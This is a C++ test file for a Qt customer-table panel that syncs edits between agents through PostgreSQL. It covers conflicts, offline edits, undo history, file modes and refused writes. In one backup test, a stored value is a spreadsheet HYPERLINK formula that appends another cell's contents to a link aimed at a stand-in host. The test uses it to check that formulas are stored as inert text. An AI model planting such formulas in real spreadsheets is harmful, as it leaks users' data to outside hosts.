// The panel's side of team mode against a real cluster: two panels that see
// each other's edits, two agents on one value, the server gone while edits
// are made and the panel killed.
#include "codes/panel/customertable.h"
#include "tests/harness/tableview.h"
#include "codes/team/pgconnection.h"
#include "codes/team/teamadmin.h"
#include "codes/team/teamcache.h"
#include "codes/team/teamrows.h"
#include "codes/team/teamschema.h"
#include "tests/harness/pgcluster.h"
#include "tests/harness/testutil.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLineEdit>
#include <QProcess>
#include <QSignalSpy>
#include <QTableView>
#include <QTest>
#include <QVBoxLayout>
#include <QWidget>
#include <gtest/gtest.h>
#include <csignal>

namespace {

// Room for a loaded machine: these wait for behaviour, not for speed.
constexpr int kWait = 20000;

// Sets up one team with one customer, 张三, whose values are 老客户 at position 2 and 1 at position 3,
// and two agents. The tests edit through real panels and compare what the other panel shows with
// what fresh administrator connections read from the server.
class TeamPanelTest : public ::testing::Test
{
protected:
  void SetUp() override
  {
    admin = std::make_unique<PgConnection>(cluster.uri(), QString::fromLatin1(PgCluster::kAdminPassword));
    teamschema::initialize(*admin);
    const QString book = dir.filePath("in.xlsx");
    testutil::runPythonCode(QStringLiteral("import sys, openpyxl\nwb = openpyxl.Workbook()\nws = wb.active\n"
                                           "for r in [['微信','备注','电话'], ['张三','老客户','1']]: ws.append(r)\n"
                                           "wb.save(sys.argv[1])\n"),
                            {book});
    teamadmin::importWorkbook(*admin, book, QStringLiteral("t"));
    // The password is "pw-" followed by the login. panel() builds the same string, so the two must
    // change together.
    for (const char *login : {"agent_a", "agent_b"})
      teamadmin::addAgent(*admin, login, QStringLiteral("pw-") + login, QStringLiteral("t"));
  }

  // Members are destroyed in reverse order: customers first, then the status line, then the window
  // with its table, and rows last. CustomerTable is built on both the table and the rows, so rows
  // has to stay above it.
  struct Panel
  {
    std::unique_ptr<TeamRows> rows;
    QWidget window;
    QTableView *table = nullptr;
    std::unique_ptr<StatusLine> status;
    std::unique_ptr<CustomerTable> customers;
  };
  // Opens a panel for one agent and returns once the first read is in, so tests can call show()
  // and compare values without waiting. The cache file is named after the login, which lets a test
  // open agent_b.sqlite beside the running panel.
  std::unique_ptr<Panel> panel(const QString &login)
  {
    auto p = std::make_unique<Panel>();
    TeamSync::Options options;
    options.uri = cluster.uri(login);
    options.password = QStringLiteral("pw-") + login;
    options.cachePath = dir.filePath(login + QStringLiteral(".sqlite"));
    p->rows = std::make_unique<TeamRows>(options);
    auto *layout = new QVBoxLayout(&p->window);
    p->table = new QTableView(&p->window);
    layout->addWidget(p->table);
    p->status = std::make_unique<StatusLine>(&p->window, layout);
    p->customers = std::make_unique<CustomerTable>(p->table, *p->rows);
    p->customers->setStatusLine(p->status.get());
    // The labels arrive with the first read from the server, which is in
    // once the store says it is online.
    const bool labelled = QTest::qWaitFor(
        [&] { return p->rows->report().state == TeamSync::State::Online && p->rows->labels().size() == 3; }, kWait);
    // EXPECT and not ASSERT, because a fatal assertion returns without a value and this function
    // has to return a panel.
    EXPECT_TRUE(labelled) << "no labels from the server";
    // Comes after the wait so that the table is set up with all three labels known.
    p->customers->setUp();
    return p;
  }
  // Column 1 holds the values. Row 0 is the name, so row 1 is position 2 on the server and row 2
  // is position 3.
  QString value(Panel &p, int row) const { return testutil::cellText(p.table, row, 1); }
  // A fresh connection of the administrator's: the server may have been restarted.
  std::unique_ptr<PgConnection> server()
  {
    return std::make_unique<PgConnection>(cluster.uri(), QString::fromLatin1(PgCluster::kAdminPassword));
  }
  std::string serverValue(const QString &name, int position)
  {
    const PgResult r = server()->exec("SELECT v.value FROM velinde.cell v JOIN velinde.customer c ON c.id = v.customer_id "
                                      "WHERE c.chat_name = $1 AND v.position = $2",
                                      {name, QString::number(position)});
    return (r.rows() ? r.text(0, 0) : QStringLiteral("<none>")).toStdString();
  }

  // The order matters at the end of a test: admin closes first, then the folder with the caches
  // goes, and the cluster last.
  PgCluster cluster;
  QTemporaryDir dir;
  std::unique_ptr<PgConnection> admin;
};

TEST_F(TeamPanelTest, AnEditInOnePanelShowsInTheOtherAndOnlyThatCellIsWritten)
{
  auto a = panel("agent_a");
  auto b = panel("agent_b");
  a->customers->show("张三");
  b->customers->show("张三");
  EXPECT_EQ(value(*b, 1), "老客户");
  testutil::editCell(a->table, 1, 1, "#红色 要回电");
  EXPECT_TRUE(QTest::qWaitFor([&] { return value(*b, 1) == "#红色 要回电"; }, kWait)) << value(*b, 1).toStdString();
  // Only text was edited in a, so b works out the colour from the tag at the start of the value.
  EXPECT_EQ(testutil::cellColour(b->table, 1, 1), QColor(220, 20, 60));
  EXPECT_EQ(serverValue("张三", 3), "1") << "the untouched cell stays as it was";
  // The server notes the login that wrote the cell. One customer exists at this point, so the
  // position alone picks the row.
  EXPECT_EQ(server()->exec("SELECT writer FROM velinde.cell WHERE position = 2").text(0, 0).toStdString(), "agent_a");

  // A new customer from one panel is found by the other.
  a->customers->show("新客户");
  // show() with a name nobody has adds the customer, and it reaches b by way of the server. The
  // count below stays at 1, so b did not add it a second time.
  EXPECT_TRUE(QTest::qWaitFor([&] { return b->rows->find("新客户") != 0; }, kWait));
  EXPECT_EQ(server()->exec("SELECT count(*) FROM velinde.customer WHERE chat_name = '新客户'").text(0, 0).toStdString(), "1");
}

TEST_F(TeamPanelTest, AnUndoIsAnEditLikeAnyOtherAndTheHistoryKeepsBoth)
{
  auto a = panel("agent_a");
  auto b = panel("agent_b");
  a->customers->show("张三");
  b->customers->show("张三");
  testutil::editCell(a->table, 1, 1, "打错的");
  // The first edit has to be on the server before the undo. Only then does the undo replace 打错的
  // there and leave a history row of its own.
  ASSERT_TRUE(QTest::qWaitFor([&] { return serverValue("张三", 2) == "打错的"; }, kWait));
  a->customers->undo();
  EXPECT_EQ(value(*a, 1), "老客户");
  EXPECT_TRUE(QTest::qWaitFor([&] { return serverValue("张三", 2) == "老客户"; }, kWait)) << serverValue("张三", 2);
  EXPECT_TRUE(QTest::qWaitFor([&] { return value(*b, 1) == "老客户"; }, kWait)) << "the colleague sees the undo";
  // Importing 老客户 leaves no history row. The edit replaces 老客户 and the undo replaces 打错的, so the
  // history reads 老客户|打错的 in order of id.
  EXPECT_EQ(server()->exec("SELECT string_agg(value, '|' ORDER BY id) FROM velinde.history WHERE position = 2").text(0, 0), "老客户|打错的")
      << "the history keeps what each step replaced";
  a->customers->redo();
  EXPECT_TRUE(QTest::qWaitFor([&] { return serverValue("张三", 2) == "打错的"; }, kWait));
}

TEST_F(TeamPanelTest, AColleaguesEditLeavesTheCellBeingEditedAloneAndTheEditIsStoredWhenCommitted)
{
  auto a = panel("agent_a");
  auto b = panel("agent_b");
  // The only test in this file that shows a window, since it opens a real editor in b's table and
  // sends it a key press.
  b->window.show();
  a->customers->show("张三");
  b->customers->show("张三");
  b->table->edit(b->table->model()->index(1, 1));
  auto *editor = b->table->findChild<QLineEdit *>();
  ASSERT_NE(editor, nullptr);
  editor->setText("B 正在写");
  // The colleague changes position 3 while b's editor is open on position 2. That makes b's table
  // take in a change underneath the editor.
  testutil::editCell(a->table, 2, 1, "2");
  EXPECT_TRUE(QTest::qWaitFor([&] { return value(*b, 2) == "2"; }, kWait));
  EXPECT_EQ(editor->text(), "B 正在写") << "the open editor keeps what the user typed";
  QTest::keyClick(editor, Qt::Key_Return);
  EXPECT_TRUE(QTest::qWaitFor([&] { return serverValue("张三", 2) == "B 正在写"; }, kWait)) << serverValue("张三", 2);
  // The commit wrote position 2 alone. Had it sent the whole row as it stood when the editor
  // opened, the phone would be back at 1.
  EXPECT_EQ(serverValue("张三", 3), "2");
}

TEST_F(TeamPanelTest, TwoAgentsOnOneValueWhileTheServerIsAwayKeepBothInHistoryAndTheLoserIsTold)
{
  auto a = panel("agent_a");
  auto b = panel("agent_b");
  a->customers->show("张三");
  b->customers->show("张三");
  // Both panels already show 老客户 when the server stops, so the two edits start from the same value
  // and neither agent knows of the other's.
  cluster.stop();
  testutil::editCell(a->table, 1, 1, "A 的");
  EXPECT_TRUE(QTest::qWaitFor([&] { return a->status->isShown(StatusCause::EditsKeptHere); }, kWait));
  testutil::editCell(b->table, 1, 1, "B 的");
  cluster.start();
  EXPECT_TRUE(QTest::qWaitFor([&] { return !a->rows->hasPending() && !b->rows->hasPending(); }, kWait));
  EXPECT_TRUE(QTest::qWaitFor([&] { return value(*a, 1) == value(*b, 1); }, kWait));
  const std::string winner = serverValue("张三", 2);
  // Which panel connects again first is not fixed, so either value may win. If A's edit arrives
  // first, B's replaces it: the server holds B 的, the history keeps A 的 as unseen, and a is the
  // panel that is told.
  ASSERT_TRUE(winner == "A 的" || winner == "B 的") << winner;
  Panel &loser = winner == "A 的" ? *b : *a;
  const QString lost = QString::fromStdString(winner == "A 的" ? "B 的" : "A 的");
  EXPECT_EQ(server()->exec("SELECT value FROM velinde.history WHERE unseen").text(0, 0), lost);
  EXPECT_TRUE(QTest::qWaitFor([&] { return loser.status->isShown(StatusCause::EditReplaced); }, kWait));
  EXPECT_FALSE(a->status->isShown(StatusCause::EditsKeptHere));
}

TEST_F(TeamPanelTest, EditsMadeWhileTheServerIsStoppedSurviveTheKilledPanelAndReachTheServer)
{
  cluster.stop();
  const QString cache = dir.filePath("killed.sqlite");
  QProcess writer;
  writer.start(QStringLiteral(VELINDE_TEAM_WRITER), {cluster.uri("agent_a"), "pw-agent_a", cache, QStringLiteral("离线客户"), "5"});
  EXPECT_TRUE(
      QTest::qWaitFor([&] { return writer.readAllStandardOutput().contains("kept 5") || writer.state() == QProcess::NotRunning; }, kWait));
  ::kill(static_cast<pid_t>(writer.processId()), SIGKILL);
  // SIGKILL runs no destructors, so only what the writer had already put in killed.sqlite
  // survives. The process must be gone before the same file is opened again below.
  writer.waitForFinished();
  cluster.start();

  TeamSync::Options options;
  options.uri = cluster.uri("agent_a");
  options.password = QStringLiteral("pw-agent_a");
  options.cachePath = cache;
  // A store without a window is enough here: opened on the killed process's cache, it sends the
  // edits waiting there.
  TeamRows rows(options);
  EXPECT_TRUE(QTest::qWaitFor([&] { return !rows.hasPending(); }, kWait));
  EXPECT_EQ(serverValue("离线客户", 2), "edit 5");
  // The first edit fills a cell that held nothing and leaves no history. Edits 2 to 5 each replace
  // the one before, which makes four rows.
  EXPECT_EQ(server()
                ->exec("SELECT count(*) FROM velinde.history h JOIN velinde.customer c ON c.id = h.customer_id "
                       "WHERE c.chat_name = '离线客户'")
                .text(0, 0)
                .toStdString(),
            "4")
      << "every edit reached the server in order; the first four are history";
}

TEST_F(TeamPanelTest, AnEditFromATableAMomentBehindTheCacheWritesOnlyTheCellTheUserChanged)
{
  auto a = panel("agent_a");
  auto b = panel("agent_b");
  const CustomerRows::Key ka = a->rows->find("张三"), kb = b->rows->find("张三");
  // Taken before a's write, so it still says 张三, 老客户, 1. This stands for a table that has not been
  // filled again yet.
  QStringList shownInB = b->rows->values(kb); // what b's table shows
  QStringList va = a->rows->values(ka);
  va[2] = "A 的新电话";
  a->rows->write(ka, va);
  // b's cache has a's edit before b's table is filled again.
  TeamCache bCache(dir.filePath("agent_b.sqlite"));
  // The phone is expected at index 1 in the cache's list, although it is index 2 in what
  // TeamRows::values gives. The second connection to b's file shows when the change is in the
  // cache, without touching b's rows.
  ASSERT_TRUE(QTest::qWaitFor([&] { return bCache.values(kb, 3).value(1) == "A 的新电话"; }, kWait));
  shownInB[1] = "B 的备注";
  // The row handed over is 张三, B 的备注, 1. The stale 1 differs from the cache by now but not from
  // what b was last given, so it must not count as an edit and overwrite A 的新电话.
  b->rows->write(kb, shownInB);
  EXPECT_TRUE(QTest::qWaitFor([&] { return serverValue("张三", 2) == "B 的备注"; }, kWait));
  EXPECT_EQ(serverValue("张三", 3), "A 的新电话");
}

TEST_F(TeamPanelTest, AValueWithANulIsRefusedWithAClearErrorAndTheRestOfTheRowIsStored)
{
  auto a = panel("agent_a");
  const CustomerRows::Key key = a->rows->find("张三");
  ASSERT_NE(key, 0);
  try {
    // PostgreSQL text cannot hold a NUL. Position 2 carries one and position 3 a good value, so a
    // single call shows both the refusal and that the 9 is kept even though the call throws.
    a->rows->write(key, {"张三", QStringLiteral("a") + QChar(0) + QStringLiteral("b"), "9"});
    FAIL() << "a NUL was taken";
  } catch (const RowsError &e) {
    EXPECT_NE(std::string(e.what()).find("NUL"), std::string::npos);
    EXPECT_NE(std::string(e.what()).find("备注"), std::string::npos) << "it says which value";
  }
  EXPECT_TRUE(QTest::qWaitFor([&] { return serverValue("张三", 3) == "9"; }, kWait));
  EXPECT_EQ(serverValue("张三", 2), "老客户");
}

TEST_F(TeamPanelTest, ARenameToANameAnotherCustomerHasIsRefusedAndTheNameComesBack)
{
  auto a = panel("agent_a");
  a->rows->add("李四");
  // 李四 has to be on the server before the rename is sent, because it is the server that knows the
  // name is taken.
  EXPECT_TRUE(QTest::qWaitFor([&] { return !a->rows->hasPending(); }, kWait));
  const CustomerRows::Key key = a->rows->find("张三");
  QStringList values = a->rows->values(key);
  values[0] = "李四";
  a->rows->write(key, values);
  // write() itself does not fail: the new name is taken locally and sent, and the refusal comes
  // back later. The old name must then return without another call.
  EXPECT_TRUE(QTest::qWaitFor([&] { return !a->rows->hasPending() && a->rows->values(key).value(0) == "张三"; }, kWait))
      << a->rows->values(key).value(0).toStdString();
  EXPECT_EQ(server()->exec("SELECT count(*) FROM velinde.customer").text(0, 0).toStdString(), "2");
  // Kept for the user, who is told on the status line.
  ASSERT_EQ(a->rows->refusedEdits().size(), 1);
  EXPECT_EQ(a->rows->refusedEdits().constFirst().value, "李四");
  // The refused edit carries the name the customer still has, with the name that was turned down
  // as its value.
  EXPECT_EQ(a->rows->refusedEdits().constFirst().customer, "张三");
  EXPECT_TRUE(QTest::qWaitFor([&] { return a->status->isShown(StatusCause::EditsRefused); }, kWait)) << a->status->text().toStdString();
  a->rows->forgetRefused(a->rows->refusedEdits().constFirst().id);
  EXPECT_TRUE(QTest::qWaitFor([&] { return !a->status->isShown(StatusCause::EditsRefused); }, kWait));
}

#ifndef _WIN32
TEST_F(TeamPanelTest, TheCopyOnClosingHoldsEveryValueAsTextAndItAndTheCacheAreTheAgentsAlone)
{
  // Under this mask new files would normally come out as 0644 and folders as 0755. The 0600 and
  // 0700 below therefore show that the modes are set on purpose and not inherited.
  const testutil::Umask mask(022);
  // What a colleague wrote with another client.
  const QString longValue = QString(40000, QChar(0x5b57));
  // Each value is one a spreadsheet may change: a formula, digits with leading zeros and a control
  // character, a word read as a boolean, and a text of 40000 characters, more than the 32767 an
  // Excel cell can hold.
  const QStringList written = {QStringLiteral("=HYPERLINK(\"http://x?\"&A4,\"open\")"), QStringLiteral("0012\x01"), QStringLiteral("TRUE"),
                               longValue};
  // These two updates name no customer, so they must run before 李四 is added; afterwards they would
  // change that row too.
  admin->exec("UPDATE velinde.cell SET value = $1 WHERE position = 2", {written.at(0)});
  admin->exec("UPDATE velinde.cell SET value = $1 WHERE position = 3", {written.at(1)});
  const QString other = admin
                            ->exec("INSERT INTO velinde.customer (team_id, chat_name) SELECT id, '李四' FROM velinde.team "
                                   "RETURNING id")
                            .text(0, 0);
  admin->exec("INSERT INTO velinde.cell (customer_id, position, value) VALUES ($1, 2, $2), ($1, 3, $3)",
              {other, written.at(2), written.at(3)});

  auto a = panel("agent_a");
  // Waits for the last and longest value, so the copy is not made from a cache that is only partly
  // filled.
  ASSERT_TRUE(QTest::qWaitFor(
      [&] {
        const CustomerRows::Key key = a->rows->find("李四");
        return key && a->rows->values(key).value(2) == longValue;
      },
      kWait));
  const QString standby = dir.filePath("standby");
  const QString copy = a->rows->backUp(standby);

  EXPECT_EQ(testutil::fileMode(standby), 0700);
  EXPECT_EQ(testutil::fileMode(copy), 0600);
  const QString cache = dir.filePath("agent_a.sqlite");
  // SQLite keeps the -wal and -shm files beside the database while it is open, so the modes are
  // checked while the panel is still running.
  for (const QString &file : {cache, cache + "-wal", cache + "-shm"})
    EXPECT_EQ(testutil::fileMode(file), 0600) << file.toStdString();

  const QJsonObject cells = QJsonDocument::fromJson(testutil::runPython("dump.py", {"--decoded", copy})).object()["cells"].toObject();
  // Each cell is a pair of type and value, and "s" means text. C3 is cut to the first 32767 of its
  // 40000 characters.
  const QJsonObject expected{
      {"A1", QJsonArray{"s", "微信"}}, {"B1", QJsonArray{"s", "备注"}},        {"C1", QJsonArray{"s", "电话"}},
      {"A2", QJsonArray{"s", "张三"}}, {"B2", QJsonArray{"s", written.at(0)}}, {"C2", QJsonArray{"s", written.at(1)}},
      {"A3", QJsonArray{"s", "李四"}}, {"B3", QJsonArray{"s", written.at(2)}}, {"C3", QJsonArray{"s", longValue.left(32767)}}};
  EXPECT_EQ(cells, expected);
  const QJsonObject whole =
      QJsonDocument::fromJson(testutil::runPython("dump.py", {"--sheet", "超长内容", copy})).object()["cells"].toObject();
  // The extra sheet names the cell that was cut and holds its whole text in pieces. 40000
  // characters need two cells, so B2 and C2 joined give the value back.
  EXPECT_EQ(whole["A2"].toArray().at(1).toString(), "C3");
  EXPECT_EQ(whole["B2"].toArray().at(1).toString() + whole["C2"].toArray().at(1).toString(), longValue);
}
#endif

TEST_F(TeamPanelTest, AWrongPasswordIsSaidOnTheStatusLine)
{
  auto a = panel("agent_a");
  TeamSync::Options options;
  options.uri = cluster.uri("agent_b");
  options.password = QStringLiteral("wrong");
  // A cache of its own, so nothing is shared with the panel of agent_a, which has already shown
  // that the cluster takes logins.
  options.cachePath = dir.filePath("wrong.sqlite");
  TeamRows rows(options);
  // A turned-down login has a state of its own, apart from Offline, because waiting for the server
  // would not cure it.
  EXPECT_TRUE(QTest::qWaitFor([&] { return rows.report().state == TeamSync::State::Refused; }, kWait));
  ASSERT_FALSE(rows.notices().isEmpty());
  EXPECT_EQ(rows.notices().first().kind, RowsNotice::Kind::ServerRefused);
}

} // namespace
